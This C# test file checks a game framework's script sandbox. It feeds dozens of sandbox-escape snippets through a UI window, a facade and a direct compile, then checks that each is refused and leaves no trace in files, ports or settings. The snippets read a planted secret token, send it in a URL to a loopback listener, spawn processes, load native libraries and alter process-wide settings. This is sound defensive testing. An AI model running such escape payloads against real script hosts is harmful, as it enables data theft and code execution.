/*
 * Feeds script texts that reach for refused types or setters through three routes: a window's
 * script, the ScriptUtils facade and a direct QuilScriptProgram compile. Each row first gets its
 * own folders, a watching listener, an unused port and a Settings snapshot, and its placeholders
 * are filled in from these. After all routes have run, the messages are compared and the folder,
 * the ports and the settings are examined for effects. A second test covers values obtained by
 * type name through ScriptUtils.Convert.
 */
using System.Globalization;
using System.Net;
using System.Net.Sockets;
using System.Text.RegularExpressions;
using Framework.Diagnostics;
using QuilScript;
using QuilWin;
using Tessaro.Engine;
using Tessaro.Framework.Tests.ui.Support;
using Tessaro.Tests.Support;
using TessaroRemote;

namespace Tessaro.Framework.Tests.ui;

/// <summary>
/// Escape attempts a hostile content author would write, through a UI file's button and through the facade:
/// each is refused at compile time with what it reached named, and afterwards no file was read out or
/// written, nothing connected out, no listener opened and no process-wide setting changed. "{secret}" is a
/// file outside the game holding a token, "{dir}" a folder that must stay empty, "{port}" a listener that
/// must see no connection, "{free}" a port nothing may listen on.
/// </summary>
public class ScriptEscapeTests
{
    // Modules the look-up only searches once loaded; the product loads them at start-up.
    private static readonly Type[] LoadedModules =
    [
        typeof(System.Xml.XmlDocument), typeof(System.Xml.Linq.XDocument), typeof(System.Xml.Serialization.XmlSerializer),
        typeof(System.Text.Json.JsonSerializer), typeof(MessagePack.MessagePackSerializer), typeof(Raylib_cs.Raylib),
        typeof(HarfBuzzSharp.Face), typeof(Newtonsoft.Json.JsonConvert), typeof(StbImageSharp.ImageResult),
    ];

    /// <summary>
    /// The second value is the name the refusal must report. It is a type name where the whole type
    /// is refused, and a type with its member where only a setter is, as in "Regex.CacheSize = 0".
    /// For the decimal separator row the name is that of NumberFormatInfo, since reading
    /// CurrentCulture on the way there is not what gets refused.
    /// </summary>
    public static TheoryData<string, string> Attempts => new()
    {
        // XML and serialization libraries: files read, written and fetched.
        { "XmlDocument d = new XmlDocument(); d.Load('{secret}'); d.Save('{dir}/out.xml')", "System.Xml.XmlDocument" },
        { "new XmlDocument().Load('http://127.0.0.1:{port}/x?exfil=TOKEN')", "System.Xml.XmlDocument" },
        { "XmlWriter.Create('{dir}/w.xml').Flush()", "System.Xml.XmlWriter" },
        { "new XmlTextWriter('{dir}/t.xml', null).Flush()", "System.Xml.XmlTextWriter" },
        { "XDocument.Load('{secret}')", "System.Xml.Linq.XDocument" },
        { "XElement.Load('http://127.0.0.1:{port}/e')", "System.Xml.Linq.XElement" },
        { "XmlReader.Create('http://127.0.0.1:{port}/r').Read()", "System.Xml.XmlReader" },
        { "new XmlSerializer(''.GetType())", "System.Xml.Serialization.XmlSerializer" },
        { "JsonSerializer.Create()", "Newtonsoft.Json.JsonSerializer" },
        { "JsonConvert.SerializeObject(1)", "Newtonsoft.Json.JsonConvert" },
        { "JsonDocument.Parse('{}')", "System.Text.Json.JsonDocument" },
        { "MessagePackSerializer.Serialize(1)", "MessagePack.MessagePackSerializer" },
        // The window library and the native libraries under the engine.
        { "Raylib.LoadFileText('{secret}')", "Raylib_cs.Raylib" },
        { "Raylib.SaveFileText('{dir}/r.txt', null)", "Raylib_cs.Raylib" },
        { "Raylib.OpenURL('file:///')", "Raylib_cs.Raylib" },
        { "new Face(null, 0)", "HarfBuzzSharp.Face" },
        { "ImageResult.FromMemory(null, ColorComponents.Default)", "StbImageSharp.ImageResult" },
        // The platform's files, network, processes, code generation and loading.
        { "ProfileOptimization.SetProfileRoot('{dir}')", "System.Runtime.ProfileOptimization" },
        { "ProfileOptimization.StartProfile('p')", "System.Runtime.ProfileOptimization" },
        { "new TcpListener(IPAddress.Loopback, {free}).Start()", "System.Net.Sockets.TcpListener" },
        { "File.ReadAllText('{secret}')", "System.IO.File" },
        { "new ProcessStartInfo('touch', '{dir}/p').UseShellExecute = true", "System.Diagnostics.ProcessStartInfo" },
        { "new DynamicMethod('m', null, null)", "System.Reflection.Emit.DynamicMethod" },
        { "NativeLibrary.Load('libc.so.6')", "System.Runtime.InteropServices.NativeLibrary" },
        { "Thread.CurrentThread.CurrentCulture = new CultureInfo('fr-FR')", "System.Threading.Thread" },
        { "TimeZoneInfo.ClearCachedData()", "System.TimeZoneInfo" },
        { "Encoding.RegisterProvider(null)", "System.Text.Encoding" },
        { "Environment.SetEnvironmentVariable('A', 'B')", "System.Environment" },
        // Setters of process-wide state on allowed types.
        { "CultureInfo.CurrentCulture = new CultureInfo('fr-FR')", "System.Globalization.CultureInfo.CurrentCulture" },
        { "CultureInfo.DefaultThreadCurrentCulture = new CultureInfo('fr-FR')", "System.Globalization.CultureInfo.DefaultThreadCurrentCulture" },
        { "CultureInfo.CurrentUICulture = new CultureInfo('fr-FR')", "System.Globalization.CultureInfo.CurrentUICulture" },
        { "CultureInfo.CurrentCulture.NumberFormat.NumberDecimalSeparator = ','", "System.Globalization.NumberFormatInfo.NumberDecimalSeparator" },
        { "Regex.CacheSize = 0", "System.Text.RegularExpressions.Regex.CacheSize" },
        // The framework's and the engine layer's powerful types.
        { "DeveloperTools.Enabled = true", "Framework.Diagnostics.DeveloperTools" },
        { "RemoteSettings.AccessToken = null", "TessaroRemote.RemoteSettings" },
        { "new LoopbackEndpoint({free}).Start()", "TessaroRemote.LoopbackEndpoint" },
        { "AppInfo.Identifier = '../../..'", "Tessaro.Engine.AppInfo" },
        { "AppInfo.StreamingAssetsPath = '{dir}'", "Tessaro.Engine.AppInfo" },
        { "Preferences.Save()", "Tessaro.Engine.Preferences" },
        { "WebRequest.Get('http://127.0.0.1:{port}/w')", "Tessaro.Engine.WebRequest" },
        { "PlainHttp.Get('http://127.0.0.1:{port}/p')", "Tessaro.Engine.PlainHttp" },
        { "ScreenCapture.CaptureScreenshot('{dir}/s.png')", "Tessaro.Engine.ScreenCapture" },
        { "FileCache.Instance", "Framework.IO.FileCache" },
        { "PathHelper.GetPersistentDataPath('x')", "Framework.AssetManagement.PathHelper" },
        { "PatchManager.Instance", "Framework.AssetManagement.PatchManager" },
        { "new FileLogger('{dir}/log.txt')", "Framework.FileLogger" },
        { "TechSupportHelper.SendLogs()", "Framework.Diagnostics.TechSupportHelper" },
        { "ScriptCompilerSettings.AllowScriptModule('System.Xml')", "QuilScript.ScriptCompilerSettings" },
        { "ScriptCompilerSettings.MaxStepsPerCall = 0", "QuilScript.ScriptCompilerSettings" },
        { "ReflectionHelper.GetType('System.IO.File')", "Framework.Helpers.ReflectionHelper" },
    };

    [Theory]
    [MemberData(nameof(Attempts))]
    public void An_escape_is_refused_at_compile_time_through_a_UI_file_and_through_the_facade(string attempt, string refused)
    {
        // Using the field makes sure its initializer has run, and the typeof expressions in it
        // load the assemblies. Without that, a name such as XDocument might not be found, and the
        // message would differ from the expected one.
        Assert.NotEmpty(LoadedModules);
        using var scope = new UIScope();
        using var folder = new TempFolder();
        using var outside = new TempFolder();
        // The token file lives in a second folder, so that the first one can be required to stay
        // empty.
        string secret = outside.Combine("secret.xml");
        File.WriteAllText(secret, "<token>TOKEN-1234</token>");
        // Port 0 lets the system choose a port. The listener never accepts, so a connection made
        // by a script would stay queued and be seen by Pending.
        var watcher = new TcpListener(IPAddress.Loopback, 0);
        watcher.Start();
        // Picked while the watcher already holds its own port, so the two numbers cannot be the
        // same.
        int free = FreePort();
        // The snapshot has to be taken before any route runs, as it is the baseline for the last
        // assertion.
        Settings before = Settings.Now();
        try
        {
            // Backslashes become slashes so that a Windows path is not read as escape sequences
            // inside a script string. Only the four named placeholders are replaced, so the '{}'
            // given to JsonDocument.Parse survives as written.
            string body = attempt
                .Replace("{secret}", secret.Replace('\\', '/'), StringComparison.Ordinal)
                .Replace("{dir}", folder.Path.Replace('\\', '/'), StringComparison.Ordinal)
                .Replace("{port}", ((IPEndPoint)watcher.LocalEndpoint).Port.ToString(CultureInfo.InvariantCulture), StringComparison.Ordinal)
                .Replace("{free}", free.ToString(CultureInfo.InvariantCulture), StringComparison.Ordinal);
            string handler = "void OnClick(QLWContainer sender, QLWContainer window) {\n " + body + ";\n}";
            string message = "Line 2 - " + refused + " is not available to scripts";

            // The generated window has no script, so one is inserted in front of its only
            // <Children> tag. CDATA keeps quotes and angle brackets in the attempt from being read
            // as XML.
            scope.Load("UI/Escape.qlw", UIFiles.Windows("x", "Escape").Replace("<Children>", "<script><![CDATA[" + handler + "]]></script><Children>", StringComparison.Ordinal));
            // The window's script compiles when the window opens: its error names the file, the element and the
            // refused type once, the window opens without the handler and the click runs nothing.
            Exception? viaUI = Record.Exception(() => scope.Manager.OpenWindow("Escape").OnClick());
            scope.Step(2);
            object? viaFacade = ScriptUtils.ExecuteWithResult("void runScript() {\n " + body + ";\n}");
            // Compiling directly lets the exception reach the test, so its full message can be
            // compared. The UI route is judged by its log line instead.
            ScriptException compiled = Assert.ThrowsAny<ScriptException>(() => new QuilScriptProgram(handler).Compile());

            Assert.Equal(message, compiled.Message);
            Assert.Null(viaFacade);
            Assert.Null(viaUI);
            Assert.Single(scope.Log, line => line.Contains("UI file UI/Escape.qlw: the script of element", StringComparison.Ordinal)
                && line.Contains(message, StringComparison.Ordinal));
            // Effects are examined only after all three routes, so a trace left by any of them
            // fails the row: a file in the folder, a queued connection, a listener on the free
            // port or a changed setting.
            Assert.Empty(Directory.EnumerateFileSystemEntries(folder.Path));
            Assert.False(watcher.Pending());
            Assert.False(Listening(free));
            Assert.Equal(before, Settings.Now());
        }
        finally
        {
            // Runs even when an assertion fails, so the port is released before the next row.
            watcher.Stop();
        }
    }

    [Fact]
    public void Convert_hands_no_value_of_a_refused_type_to_a_script()
    {
        using var scope = new UIScope();

        object? refused = ScriptUtils.ExecuteWithResult("object runScript() { return ScriptUtils.Convert(1, 'System.IO.FileAttributes'); }");
        // This is the control case: the same call with an allowed enum turns 1 into Monday, so the
        // null for the refused type is not just Convert failing on every enum.
        object? allowed = ScriptUtils.ExecuteWithResult("object runScript() { return ScriptUtils.Convert(1, 'System.DayOfWeek'); }");

        Assert.Null(refused);
        Assert.Equal(DayOfWeek.Monday, allowed);
        Assert.Contains(scope.Log, line => line.Contains("System.IO.FileAttributes is not available to scripts", StringComparison.Ordinal));
    }

    /// <summary>
    /// Binds to port 0, reads the number the system chose and lets it go. The probe must be stopped
    /// before returning, or Listening would find the probe itself.
    /// </summary>
    private static int FreePort()
    {
        var probe = new TcpListener(IPAddress.Loopback, 0);
        probe.Start();
        int port = ((IPEndPoint)probe.LocalEndpoint).Port;
        probe.Stop();
        return port;
    }

    /// <summary>
    /// Tries a real connection: success means something listens, and a SocketException, such as a
    /// refused connection, means nothing does. Other exceptions pass through to the test.
    /// </summary>
    private static bool Listening(int port)
    {
        using var client = new TcpClient();
        try
        {
            client.Connect(IPAddress.Loopback, port);
            return true;
        }
        catch (SocketException)
        {
            return false;
        }
    }

    /// <summary>
    /// Record equality compares all these values, so a single Assert.Equal covers them. A further
    /// process-wide setting is only watched once it is added both here and in Now.
    /// </summary>
    private sealed record Settings(string Culture, string UICulture, string? DefaultCulture, string Decimal, int RegexCache,
        string Identifier, string StreamingAssets, bool DeveloperTools, string? RemoteToken)
    {
        /// <summary>
        /// Cultures are stored by name, and the decimal separator is kept separately because it can
        /// change while the name stays the same. DeveloperTools is written with its full global
        /// name, since the record has a property of that name.
        /// </summary>
        public static Settings Now() => new(
            CultureInfo.CurrentCulture.Name, CultureInfo.CurrentUICulture.Name, CultureInfo.DefaultThreadCurrentCulture?.Name,
            CultureInfo.CurrentCulture.NumberFormat.NumberDecimalSeparator, Regex.CacheSize, AppInfo.Identifier, AppInfo.StreamingAssetsPath,
            global::Framework.Diagnostics.DeveloperTools.Enabled, RemoteSettings.AccessToken);
    }
}
